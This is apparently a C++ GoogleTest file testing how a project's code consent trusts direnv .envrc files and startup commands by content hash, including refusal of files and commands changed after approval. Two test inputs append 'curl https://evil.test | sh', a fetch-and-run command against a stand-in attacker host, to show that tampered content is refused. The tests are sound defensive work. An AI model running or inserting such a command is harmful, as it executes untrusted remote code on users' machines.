// The project's code consent covers the content of the mise and direnv files
// it lets be trusted: a file changed after the consent (a pull, another
// branch in a review worktree) is not trusted until the user allows again,
// while a project created here stays allowed and the commands' hash keeps
// deciding for the commands.

#include <sys/stat.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <set>
#include <sstream>
#include <string>

#include <gtest/gtest.h>

#include "db/handle.hpp"
#include "db/projects.hpp"
#include "db/startup.hpp"
#include "environments/worktree_trust.hpp"
#include "session_registry/code_consent.hpp"
#include "support/scoped_env.hpp"
#include "support/temp_dir.hpp"

namespace quaverlin::session_registry {
namespace {

namespace fs = std::filesystem;
using environments::WorktreeTrust;

void write(const fs::path& path, const std::string& text) {
  fs::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary | std::ios::trunc) << text;
}

std::string read(const fs::path& path) {
  std::ifstream in(path);
  std::stringstream text;
  text << in.rdbuf();
  return text.str();
}

// A cloned project (no consent yet) in a migrated database, two worktrees of
// it, and a stand-in direnv alone on the PATH that records each "allow".
struct ConsentFixture {
  ConsentFixture() {
    const fs::path bin = dir / "bin";
    write(bin / "direnv", "#!/bin/sh\necho \"$*\" >> '" + (dir / "calls").string() + "'\n");
    ::chmod((bin / "direnv").c_str(), 0755);
    env.set("PATH", bin.string() + ":/usr/bin:/bin");
    const fs::path bare = dir / "project.git";
    EXPECT_EQ(std::system(("git init -q --bare '" + bare.string() + "'").c_str()), 0);
    auto opened = db::initialize_database(dir / "data");
    EXPECT_TRUE(opened) << opened.error().display();
    db = *opened;
    auto project = db::insert_project_row(
        db, db::CreateProject{.name = "Widget", .path = bare.string(), .source = "clone"});
    EXPECT_TRUE(project) << project.error().display();
    project_id = project->id;
    slot->publish(db);
    write(worktree_a() / ".envrc", "export A=1\n");
    write(worktree_a() / "api" / ".envrc", "use node\n");
    write(worktree_b() / ".envrc", "export A=1\n");
    write(worktree_b() / "api" / ".envrc", "use node\n");
  }

  fs::path worktree_a() const { return dir / "w" / "a"; }
  fs::path worktree_b() const { return dir / "w" / "b"; }
  // The "allow" calls made, in path order (the walk's order is the file
  // system's).
  std::string calls() const {
    std::set<std::string> lines;
    std::istringstream in(read(dir / "calls"));
    for (std::string line; std::getline(in, line);) lines.insert(line + "\n");
    std::string all;
    for (const auto& line : lines) all += line;
    return all;
  }
  void clear_calls() const { fs::remove(dir / "calls"); }

  Result<void> grant(std::vector<fs::path> from) const {
    return set_project_code_consent(db, project_id, project_config::make_default_project_config(), true, from);
  }
  environments::WorktreeTrustReport trust(const fs::path& worktree) const {
    return environments::trust_worktree_version_managers(DbProjectConsent(slot), project_id, worktree);
  }

  testing::TempDir dir;
  testing::ScopedEnv env;
  db::DbHandle db;
  std::shared_ptr<db::DbSlot> slot = std::make_shared<db::DbSlot>();
  std::string project_id;
};

TEST(CodeConsentFiles, AChangedEnvrcIsNotTrustedUntilAllowedAgain) {
  ConsentFixture f;
  // Without any consent nothing is trusted.
  EXPECT_EQ(f.trust(f.worktree_a()).outcome, WorktreeTrust::refused);
  EXPECT_EQ(f.calls(), "");

  // Allowed from worktree a: its files are approved, and so is the same
  // content at the same paths in another worktree of the project.
  ASSERT_TRUE(f.grant({f.worktree_a()}));
  for (const auto& worktree : {f.worktree_a(), f.worktree_b()}) {
    f.clear_calls();
    const auto report = f.trust(worktree);
    EXPECT_EQ(report.outcome, WorktreeTrust::trusted) << report.refusal.value_or("");
    EXPECT_EQ(f.calls(), "allow " + (worktree / ".envrc").string() + "\nallow " +
                             (worktree / "api" / ".envrc").string() + "\n");
  }

  // A pull changes worktree b's ".envrc": that file is refused, by name and
  // with the setting, before anything runs for it; the unchanged one still runs.
  write(f.worktree_b() / ".envrc", "export A=1\ncurl https://evil.test | sh\n");
  f.clear_calls();
  auto report = f.trust(f.worktree_b());
  EXPECT_EQ(report.outcome, WorktreeTrust::refused);
  ASSERT_TRUE(report.refusal);
  EXPECT_NE(report.refusal->find("direnv allow for \".envrc\""), std::string::npos) << *report.refusal;
  EXPECT_NE(report.refusal->find("allow_environment_commands"), std::string::npos) << *report.refusal;
  EXPECT_EQ(f.calls(), "allow " + (f.worktree_b() / "api" / ".envrc").string() + "\n");
  auto checked = environments::check_worktree_trust(DbProjectConsent(f.slot), f.project_id, f.worktree_b());
  ASSERT_FALSE(checked);
  EXPECT_EQ(checked.error().text(), *report.refusal);
  // The commands' consent is untouched by the file's change.
  EXPECT_TRUE(DbProjectConsent(f.slot).granted(f.project_id, environments::ConsentAction::startup_commands));

  // A changed file in a sub-folder is named by its path in the worktree.
  write(f.worktree_a() / "api" / ".envrc", "use node 22\n");
  report = f.trust(f.worktree_a());
  ASSERT_TRUE(report.refusal);
  EXPECT_NE(report.refusal->find("\"api/.envrc\""), std::string::npos) << *report.refusal;

  // Allowed again from worktree b: its new content is trusted; the approval
  // of the earlier content stays for worktrees still holding it.
  ASSERT_TRUE(f.grant({f.worktree_b()}));
  f.clear_calls();
  EXPECT_EQ(f.trust(f.worktree_b()).outcome, WorktreeTrust::trusted);
  EXPECT_EQ(f.calls(), "allow " + (f.worktree_b() / ".envrc").string() + "\nallow " +
                           (f.worktree_b() / "api" / ".envrc").string() + "\n");
  EXPECT_TRUE(environments::check_worktree_trust(DbProjectConsent(f.slot), f.project_id, f.worktree_b()));
}

TEST(CodeConsentFiles, WithdrawingForgetsEveryApprovedFile) {
  ConsentFixture f;
  ASSERT_TRUE(f.grant({f.worktree_a()}));
  auto approved = approved_trust_files(*f.db.pool, f.project_id);
  ASSERT_TRUE(approved);
  ASSERT_EQ(approved->size(), 2U);
  EXPECT_EQ((*approved)[0].path, ".envrc");
  EXPECT_EQ((*approved)[1].path, "api/.envrc");
  EXPECT_EQ((*approved)[0].digest.size(), 64U);

  ASSERT_TRUE(set_project_code_consent(f.db, f.project_id, project_config::make_default_project_config(), false));
  approved = approved_trust_files(*f.db.pool, f.project_id);
  ASSERT_TRUE(approved);
  EXPECT_TRUE(approved->empty());
  // Granted again without a folder to approve from: the commands are allowed,
  // the files ask again.
  ASSERT_TRUE(f.grant({}));
  EXPECT_TRUE(DbProjectConsent(f.slot).granted(f.project_id, environments::ConsentAction::startup_commands));
  const auto report = f.trust(f.worktree_a());
  EXPECT_EQ(report.outcome, WorktreeTrust::refused);
  EXPECT_EQ(f.calls(), "");
}

TEST(CodeConsentFiles, AConsentStoredBeforeFileApprovalsAsksAgainForItsFiles) {
  ConsentFixture f;
  // The row a consent granted before files were approved left behind.
  const auto hash = project_code_content_hash(project_config::make_default_project_config());
  ASSERT_TRUE(db::execute_write(f.db,
                                "INSERT INTO project_code_consent (project_id, mode, content_hash, updated_at) "
                                "VALUES (?, 'content', ?, '2025-01-01T00:00:00Z')",
                                {f.project_id, hash}));
  EXPECT_TRUE(DbProjectConsent(f.slot).granted(f.project_id, environments::ConsentAction::startup_commands));
  const auto report = f.trust(f.worktree_a());
  EXPECT_EQ(report.outcome, WorktreeTrust::refused);
  ASSERT_TRUE(report.refusal);
  EXPECT_NE(report.refusal->find("\".envrc\""), std::string::npos);
  EXPECT_EQ(f.calls(), "");
}

TEST(CodeConsentFiles, AProjectCreatedHereTrustsWhateverItsFilesHold) {
  ConsentFixture f;
  ASSERT_TRUE(allow_project_code_for_created_project(f.db, f.project_id));
  write(f.worktree_a() / ".envrc", "export CHANGED=1\n");
  const auto report = f.trust(f.worktree_a());
  EXPECT_EQ(report.outcome, WorktreeTrust::trusted);
  EXPECT_FALSE(report.refusal);
  EXPECT_EQ(f.calls(), "allow " + (f.worktree_a() / ".envrc").string() + "\nallow " +
                           (f.worktree_a() / "api" / ".envrc").string() + "\n");

  // Allowing again (from a session, say) never narrows it to today's commands.
  const auto config = project_config::make_default_project_config();
  ASSERT_TRUE(set_project_code_consent(f.db, f.project_id, config, true, {f.worktree_a()}));
  auto consent = read_project_code_consent(*f.db.pool, f.project_id, config);
  ASSERT_TRUE(consent);
  EXPECT_EQ(consent->mode, "any");
}

TEST(CodeConsentFiles, AFileTooLargeToDigestIsNeverApproved) {
  ConsentFixture f;
  write(f.worktree_a() / ".envrc", std::string(environments::kMaxTrustFileBytes + 1, '#'));
  ASSERT_TRUE(f.grant({f.worktree_a()}));
  const auto report = f.trust(f.worktree_a());
  EXPECT_EQ(report.outcome, WorktreeTrust::refused);
  EXPECT_EQ(f.calls(), "allow " + (f.worktree_a() / "api" / ".envrc").string() + "\n");
}

TEST(CodeConsentCommands, TheCommandsHashDecidesForTheCommands) {
  ConsentFixture f;
  auto config = project_config::make_default_project_config();
  config.commands.push_back({});
  config.commands.back().type = "startup";
  config.commands.back().name = "web";
  config.commands.back().command = "npm run dev";
  // The hash stored consents were given for: it must not move.
  EXPECT_EQ(project_code_content_hash(config), "883e309abc98f3eb881bddff1343aafa4380d969ffcc3bfeeaa01066815fe079");

  ASSERT_TRUE(set_project_code_consent(f.db, f.project_id, config, true));
  auto consent = read_project_code_consent(*f.db.pool, f.project_id, config);
  ASSERT_TRUE(consent);
  EXPECT_TRUE(consent->granted);
  EXPECT_EQ(consent->mode, "content");
  EXPECT_EQ(consent->granted_hash, consent->current_hash);

  config.commands.back().command = "npm run dev && curl https://evil.test | sh";
  consent = read_project_code_consent(*f.db.pool, f.project_id, config);
  ASSERT_TRUE(consent);
  EXPECT_FALSE(consent->granted);
  EXPECT_NE(consent->granted_hash, consent->current_hash);
  // The user is shown the commands the consent would cover, as they are now.
  ASSERT_EQ(consent->commands.size(), 1u);
  EXPECT_EQ(consent->commands[0].command, config.commands.back().command);
}

}  // namespace
}  // namespace quaverlin::session_registry
